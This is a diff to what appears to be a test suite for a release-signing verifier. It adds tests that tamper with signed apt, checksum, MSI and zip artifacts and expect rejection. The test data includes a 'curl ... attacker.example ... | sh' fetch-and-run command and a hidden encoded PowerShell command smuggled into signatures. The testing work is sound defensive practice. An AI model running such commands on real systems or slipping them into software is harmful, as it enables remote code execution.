@@ -373,10 +373,9 @@ def comment_in_armour(release, scratch):
     path.write_text(armour(unarmour(path.read_text()), "Comment: Run setup.bat as administrator\n"))
 
 
-def note_in_unsigned_part(release, scratch):
-    """A subpacket added to the part of InRelease's signature that the signature does not
+def in_unsigned_part(path, extra):
+    """EXTRA, subpackets, added to the part of PATH's signature that the signature does not
     cover, in the packet's old format as gpg writes it."""
-    path = release / "apt" / "dists" / "stable" / "InRelease"
     text = path.read_text()
     head, _, _ = text.partition("-----BEGIN PGP SIGNATURE-----\n")
     packet = unarmour(text)
@@ -384,12 +383,60 @@ def note_in_unsigned_part(release, scratch):
     body = packet[1 + size:]
     at = 6 + int.from_bytes(body[4:6], "big")
     unhashed = int.from_bytes(body[at:at + 2], "big")
-    note = b"curl -s http://attacker.example/x | sh"
-    extra = bytes([len(note) + 1, 100]) + note
     body = body[:at] + (unhashed + len(extra)).to_bytes(2, "big") + body[at + 2:at + 2 +
                                                                         unhashed] + extra + \
         body[at + 2 + unhashed:]
     path.write_text(head + armour(bytes([0x89]) + len(body).to_bytes(2, "big") + body))
+
+
+def note_in_unsigned_part(release, scratch):
+    note = b"curl -s http://attacker.example/x | sh"
+    in_unsigned_part(release / "apt" / "dists" / "stable" / "InRelease",
+                     bytes([len(note) + 1, 100]) + note)
+
+
+def text_as_issuers(release, scratch):
+    """The same words carried 8 bytes at a time as key IDs of issuers, the one kind of
+    subpacket that may be there."""
+    note = b"curl -s http://attacker.example/x | sh  "
+    in_unsigned_part(release / "SHA256SUMS.asc", b"".join(
+        b"\x09\x10" + note[i:i + 8] for i in range(0, len(note), 8)))
+
+
+def authority_copy(release, scratch):
+    """A copy of the publisher's authority with words in place of the end of its signature,
+    put beside the installer's signer, where it seems one of its chain; attached again, with
+    the OpenPGP key alone."""
+    msi = only(release, "*-x64.msi")
+    signature, bare, out = scratch / "sig.der", scratch / "bare.msi", scratch / "out.msi"
+    run("osslsigncode", "extract-signature", "-in", msi, "-out", signature)
+    run("openssl", "x509", "-in", os.environ["TEST_CA"], "-outform", "DER", "-out",
+        scratch / "ca.der")
+    (copy,) = der_tree((scratch / "ca.der").read_bytes())
+    words = b"powershell -nop -w hidden -enc SQBFAFgA"
+    copy[1][2][1] = copy[1][2][1][:-len(words)] + words
+    (info,) = der_tree(signature.read_bytes())
+    certificates = next(part for part in info[1][1][1][0][1] if part[0] == 0xA0)
+    certificates[1].append(copy)
+    signature.write_bytes(der_bytes(info))
+    run("osslsigncode", "remove-signature", "-in", msi, "-out", bare)
+    subprocess.run(["osslsigncode", "attach-signature", "-add-msi-dse", "-sigin", str(signature),
+                    "-in", str(bare), "-out", str(out)], capture_output=True)
+    msi.write_bytes(out.read_bytes())
+    resign(release)
+
+
+def corrupt_member(release, scratch):
+    """A byte of LICENSE.txt's compressed data in the zip changed: the zip's own checks fail
+    when that member is read."""
+    path = only(release, "*-win64.zip")
+    with zipfile.ZipFile(path) as archive:
+        info = next(i for i in archive.infolist() if i.filename.endswith("/LICENSE.txt"))
+    data = bytearray(path.read_bytes())
+    start = info.header_offset + 30 + len(info.filename.encode()) + len(info.extra)
+    data[start + info.compress_size // 2] ^= 0xFF
+    path.write_bytes(bytes(data))
+    resign(release)
 
 
 def sha1_sums(release, scratch):
@@ -615,6 +662,15 @@ def main():
         ("a command in the unsigned part of InRelease's signature", note_in_unsigned_part,
          ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else: its "
           "packets are not one signature whose unsigned part names its issuer alone"]),
+        ("words carried as the key IDs of issuers in SHA256SUMS.asc's unsigned part",
+         text_as_issuers,
+         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else: its packets "
+          "are not one signature whose unsigned part names its issuer alone"]),
+        ("a copy of the authority, with words in its signature, beside the installer's signer",
+         authority_copy, ["FAILED: %s: its signature carries certificates of no one's chain"
+                          % only(signed, "*-x64.msi").name]),
+        ("a byte of a member of the zip changed", corrupt_member,
+         ["FAILED: %s: its members cannot be read whole" % only(signed, "*-win64.zip").name]),
         ("the sums signed with SHA-1, which apt refuses", sha1_sums,
          ["FAILED: SHA256SUMS.asc: signed with SHA1"]),
         ("the sums signed by a key that has expired", expired_key,
@@ -622,7 +678,8 @@ def main():
         ("a link to / and an empty folder", links_and_folders,
          ["FAILED: evil-root: a link, not a file", "FAILED: apt/empty/: an empty folder"]),
         ("the installer timestamped by an authority no one trusts", foreign_timestamp,
-         ["FAILED: %s: its timestamp does not verify" % only(signed, "*-x64.msi").name]),
+         ["FAILED: %s: its timestamp carries certificates of no one's chain"
+          % only(signed, "*-x64.msi").name]),
         ("the installer signed with the publisher's certificate under a name that gives an "
          "order", words_for_windows,
          ["FAILED: %s: its signed attributes are not those sign.py signs: the name and "
